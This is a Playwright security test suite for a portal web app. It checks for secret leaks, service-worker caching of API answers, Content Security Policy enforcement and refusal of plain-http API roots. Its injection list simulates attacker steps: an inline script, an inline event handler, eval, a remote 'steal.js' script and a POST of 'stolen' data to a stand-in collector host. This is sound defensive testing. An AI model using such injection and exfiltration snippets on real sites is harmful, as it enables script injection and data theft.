import { execFile } from 'node:child_process';
import { existsSync, mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { promisify } from 'node:util';
import { expect, type BrowserContext, type Page, type Response } from '@playwright/test';
import { contentSecurityPolicy } from '../scripts/content_security_policy.ts';
import {
  browserStorage,
  DEMO_PASSWORD,
  openApp,
  readSecureValue,
  resetPortal,
  secretsFoundIn,
  signIn,
  test,
  type StoredText,
} from './support.ts';

test.beforeEach(async ({ request }) => {
  await resetPortal(request);
});

const dashboardHeading = (page: Page) => page.getByRole('heading', { name: 'Dashboard', level: 1 });

/** Signs in and hands back the bearer token, read from the login answer (it is never shown). */
async function signInForToken(page: Page, user: string): Promise<string> {
  await openApp(page);
  const loginAnswer = page.waitForResponse('**/api/login.php');
  await signIn(page, user);
  const { token } = (await (await loginAnswer).json()) as { token: string };
  await expect(dashboardHeading(page)).toBeVisible();
  return token;
}

interface SentRequest {
  readonly url: string;
  readonly by: string;
  readonly headers: string;
  readonly body: string;
}

/** Every request of the context's pages, their workers and the service worker, with headers and body. */
function recordRequests(context: BrowserContext): () => Promise<SentRequest[]> {
  const sent: Promise<SentRequest>[] = [];
  context.on('request', (request) => {
    sent.push(
      request.allHeaders().then((headers) => ({
        url: request.url(),
        by: request.serviceWorker() ? 'the service worker' : 'the page',
        headers: Object.entries(headers)
          .map(([name, value]) => `${name}: ${value}`)
          .join('\n'),
        body: request.postData() ?? '',
      })),
    );
  });
  return () => Promise.all(sent);
}

test('no token, password or database key is left in an address, the browser storage or the console', async ({
  page,
  context,
  baseURL,
}) => {
  const requests = recordRequests(context);
  const consoleTexts: StoredText[] = [];
  context.on('console', (message) =>
    consoleTexts.push({ place: `the console (${message.type()})`, text: message.text() }),
  );
  context.on('weberror', (error) =>
    consoleTexts.push({ place: 'a page error', text: `${error.error().message}\n${error.error().stack}` }),
  );

  const token = await signInForToken(page, 'collection_user');
  await page.evaluate(() => navigator.serviceWorker.ready);
  // The dashboard opens the offline database, whose key is made on first use.
  await expect.poll(async () => (await readSecureValue(page, 'offline_db_key')) !== null).toBe(true);
  const databaseKey = (await readSecureValue(page, 'offline_db_key'))!;
  // Opened the app's way, the stored session holds this very token: the reading above is the real one.
  const session = JSON.parse((await readSecureValue(page, 'mobile_session'))!) as { token?: unknown };
  expect(session.token === token, 'the stored session holds the signed-in token').toBe(true);
  expect(databaseKey.length).toBeGreaterThanOrEqual(8);

  const secrets = {
    'the token': token,
    // The offline queue files its records under the token's end.
    "the token's last 16 characters": token.slice(-16),
    'the password': DEMO_PASSWORD,
    'the database key': databaseKey,
  };
  const leaks: string[] = [];
  const checkStorage = async (moment: string) => {
    const stored = await browserStorage(page, { cacheBodies: true });
    leaks.push(...secretsFoundIn(secrets, stored).map((leak) => `${leak}, ${moment}`));
  };
  await checkStorage('signed in');

  await context.setOffline(true);
  try {
    await page.reload();
    await expect(dashboardHeading(page)).toBeVisible();
    // No screen queues a submission yet; when one does, it belongs here, while offline.
    await checkStorage('offline');
  } finally {
    await context.setOffline(false);
  }

  await page.reload();
  await expect(dashboardHeading(page)).toBeVisible();
  await page.getByRole('button', { name: 'Profile', exact: true }).click();
  await page.getByRole('button', { name: 'Logout' }).click();
  await expect(page.getByRole('button', { name: 'Login' })).toBeVisible();
  await checkStorage('signed out');

  const sent = await requests();
  expect(sent.some((r) => r.by === 'the service worker')).toBe(true);
  const urls = sent.map((r) => ({ place: `the address of a request of ${r.by}`, text: r.url }));
  leaks.push(...secretsFoundIn(secrets, urls), ...secretsFoundIn(secrets, consoleTexts));
  // Each secret travels only where it must: the token to the portal's API, the password to the sign-in.
  const api = `${baseURL}/api/`;
  for (const r of sent) {
    const to = `a request of ${r.by} to ${new URL(r.url).pathname}`;
    const headersAndBody = [
      { place: `the headers of ${to}`, text: r.headers },
      { place: `the body of ${to}`, text: r.body },
    ];
    leaks.push(...secretsFoundIn({ 'the database key': databaseKey }, headersAndBody));
    if (!r.url.startsWith(api)) leaks.push(...secretsFoundIn({ 'the token': token }, headersAndBody));
    if (r.url !== `${api}login.php`)
      leaks.push(...secretsFoundIn({ 'the password': DEMO_PASSWORD }, headersAndBody));
  }
  expect(leaks).toEqual([]);
});

test.describe('the service worker and the portal API', () => {
  test('it never answers nor keeps an API request, signed in or offline', async ({ page, context }) => {
    const apiAnswers: { url: string; fromServiceWorker: boolean }[] = [];
    context.on('response', (response) => {
      if (new URL(response.url()).pathname.startsWith('/api/')) {
        apiAnswers.push({ url: response.url(), fromServiceWorker: response.fromServiceWorker() });
      }
    });
    const token = await signInForToken(page, 'supervisor');
    await page.evaluate(() => navigator.serviceWorker.ready);
    // From now on the page is controlled: its signed-in traffic passes through the worker.
    await page.reload();
    await expect(dashboardHeading(page)).toBeVisible();
    expect(await page.evaluate(() => navigator.serviceWorker.controller !== null)).toBe(true);
    await page.getByRole('button', { name: 'Profile', exact: true }).click();

    const cached = await page.evaluate(async () => {
      const urls: string[] = [];
      for (const name of await caches.keys()) {
        for (const request of await (await caches.open(name)).keys()) urls.push(request.url);
      }
      return urls;
    });
    expect(cached.length).toBeGreaterThan(0);
    expect(cached.filter((url) => new URL(url).pathname.startsWith('/api/'))).toEqual([]);
    expect(apiAnswers.length).toBeGreaterThan(0);
    expect(apiAnswers.filter((a) => a.fromServiceWorker)).toEqual([]);

    await context.setOffline(true);
    try {
      const outcomes = await page.evaluate(async (bearer) => {
        const outcome = async (endpoint: string) => {
          try {
            const answer = await fetch(`/api/${endpoint}`, {
              headers: { Authorization: `Bearer ${bearer}` },
            });
            return `${endpoint} answered ${answer.status}`;
          } catch {
            return `${endpoint} failed`;
          }
        };
        return Promise.all(['me.php', 'dashboard.php'].map(outcome));
      }, token);
      expect(outcomes).toEqual(['me.php failed', 'dashboard.php failed']);
    } finally {
      await context.setOffline(false);
    }
  });
});

// What an attacker's script would try once injected; none of it may run or reach out.
const INJECTIONS: { attempt: string; directive: string; run: () => Promise<boolean> }[] = [
  {
    attempt: 'an inline script',
    directive: 'script-src-elem',
    run: async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true;';
      document.body.append(script);
      return (window as unknown as { __injected?: boolean }).__injected === true;
    },
  },
  {
    attempt: 'an inline event handler',
    directive: 'script-src-attr',
    run: async () => {
      const host = document.createElement('div');
      host.innerHTML = '<img src="data:," onerror="window.__injected = true">';
      document.body.append(host);
      await new Promise((resolve) => setTimeout(resolve, 200));
      return (window as unknown as { __injected?: boolean }).__injected === true;
    },
  },
  {
    attempt: 'a style element',
    directive: 'style-src-elem',
    run: async () => {
      const style = document.createElement('style');
      style.textContent = 'body { --injected: 1; }';
      document.head.append(style);
      await new Promise((resolve) => setTimeout(resolve, 200));
      return getComputedStyle(document.body).getPropertyValue('--injected').trim() === '1';
    },
  },
  {
    attempt: 'eval',
    directive: 'script-src',
    // Later, from a task of the page's own: code evaluated for the test itself is let through.
    run: () =>
      new Promise<boolean>((resolve) =>
        setTimeout(() => {
          try {
            resolve((0, eval)('true') === true);
          } catch {
            resolve(false);
          }
        }),
      ),
  },
  {
    attempt: 'a script from another origin',
    directive: 'script-src-elem',
    run: () =>
      new Promise<boolean>((resolve) => {
        const script = document.createElement('script');
        script.src = 'https://scripts.example.net/steal.js';
        script.onload = () => resolve(true);
        script.onerror = () => resolve(false);
        document.body.append(script);
      }),
  },
  {
    attempt: 'a request to another origin',
    directive: 'connect-src',
    run: () =>
      fetch('https://collector.example.net/', { method: 'POST', body: 'stolen' }).then(
        () => true,
        () => false,
      ),
  },
];

// The policy of the build under test, made from the same settings the build read (the end-to-end
// build takes its tiles from the development portal).
const BUILT_POLICY = contentSecurityPolicy({
  portalApiRoot: process.env.PORTAL_API_ROOT ?? '',
  tileUrl: process.env.TILE_URL ?? '/tiles/{z}/{x}/{y}.png',
});

test.describe('the Content Security Policy', () => {
  const deliveries: { delivery: string; header: boolean; open: (page: Page) => Promise<Response | null> }[] =
    [
      {
        delivery: 'as the portal serves the page',
        header: true,
        open: (page) => page.goto('/app/'),
      },
      {
        // Any other server hosting the build: only the page's own meta tag is there.
        delivery: 'from a server that sends no policy header',
        header: false,
        open: async (page) => {
          await page.route(
            (url) => url.pathname === '/app/',
            async (route) => {
              const response = await route.fetch();
              const headers = { ...response.headers() };
              delete headers['content-security-policy'];
              await route.fulfill({ response, headers });
            },
          );
          return page.goto('/app/');
        },
      },
      {
        delivery: 'by the service worker, offline',
        header: true,
        open: async (page) => {
          await page.goto('/app/');
          await page.evaluate(() => navigator.serviceWorker.ready);
          await page.context().setOffline(true);
          const answer = await page.reload();
          expect(answer?.fromServiceWorker()).toBe(true);
          return answer;
        },
      },
    ];

  for (const { delivery, header, open } of deliveries) {
    test(`is in force ${delivery}: nothing injected runs`, async ({ page, cspViolations }) => {
      try {
        const served = await open(page);
        await expect(page.getByRole('button', { name: 'Login' })).toBeVisible();
        const meta = await page.evaluate(() => {
          const tag = document.head.querySelector('meta[http-equiv="Content-Security-Policy"]');
          // A meta policy governs only what comes after it: nothing that loads may precede it.
          const before =
            tag && [...document.head.children].slice(0, [...document.head.children].indexOf(tag));
          return {
            policy: tag?.getAttribute('content') ?? null,
            preceded: (before ?? []).filter((e) => !e.matches('meta[charset]')).map((e) => e.outerHTML),
          };
        });
        expect(meta.policy).toBe(BUILT_POLICY);
        expect(meta.preceded).toEqual([]);
        const sentHeader = (await served!.allHeaders())['content-security-policy'];
        expect(sentHeader).toBe(header ? `${meta.policy}; frame-ancestors 'none'` : undefined);

        for (const { attempt, directive, run } of INJECTIONS) {
          expect(await page.evaluate(run), `${attempt} ran`).toBe(false);
          await expect
            .poll(() => cspViolations.map((v) => v.directive), { message: `${attempt} was reported` })
            .toContain(directive);
          cspViolations.splice(0);
        }
      } finally {
        await page.context().setOffline(false);
      }
    });
  }
});

test.describe('a portal API over plain http', () => {
  test('is refused by the built app on a host beyond this machine, and the password is never sent', async ({
    playwright,
    baseURL,
  }) => {
    const port = new URL(baseURL!).port;
    const lanOrigin = `http://portal.test:${port}`;
    const launchOptions = test.info().project.use.launchOptions ?? {};
    // portal.test reaches this dev portal; treating it as secure leaves the API root rule as the only
    // difference from the loopback address the rest of the tests use.
    const browser = await playwright.chromium.launch({
      ...launchOptions,
      args: [
        ...(launchOptions.args ?? []),
        '--host-resolver-rules=MAP portal.test 127.0.0.1',
        `--unsafely-treat-insecure-origin-as-secure=${lanOrigin}`,
      ],
    });
    try {
      const context = await browser.newContext();
      const apiRequests: string[] = [];
      context.on('request', (request) => {
        if (new URL(request.url()).pathname.startsWith('/api/')) apiRequests.push(request.url());
      });
      const page = await context.newPage();

      await page.goto(`${lanOrigin}/app/`);
      expect(await page.evaluate(() => isSecureContext)).toBe(true);
      await signIn(page, 'field_user');
      await expect(page.getByRole('status')).toHaveText('Unable to connect with portal API.');
      expect(apiRequests).toEqual([]);

      // The same build, the same browser, on loopback: it signs in.
      await page.goto(`${baseURL}/app/`);
      await signIn(page, 'field_user');
      await expect(dashboardHeading(page)).toBeVisible();
      expect(apiRequests.every((url) => url.startsWith(`${baseURL}/api/`))).toBe(true);
    } finally {
      await browser.close();
    }
  });

  test.describe('makes the build fail', () => {
    const run = promisify(execFile);
    for (const [setting, value] of [
      ['PORTAL_API_ROOT', 'http://portal.example.gov.in/api'],
      ['TILE_URL', 'http://tile.example.org/{z}/{x}/{y}.png'],
    ] as const) {
      test(`${setting}=${value}`, async () => {
        const outDir = mkdtempSync(join(tmpdir(), 'quorlane-build-'));
        try {
          const build = run('npx', ['vite', 'build', '--outDir', join(outDir, 'app')], {
            env: { ...process.env, [setting]: value },
          });
          const failure = (await build.then(
            () => null,
            (error: unknown) => error,
          )) as { stderr?: string } | null;
          expect(failure, 'the build failed').not.toBeNull();
          expect(failure?.stderr).toContain(`${setting}: `);
          expect(failure?.stderr).toContain('must use https');
          expect(existsSync(join(outDir, 'app'))).toBe(false);
        } finally {
          rmSync(outDir, { recursive: true, force: true });
        }
      });
    }
  });
});
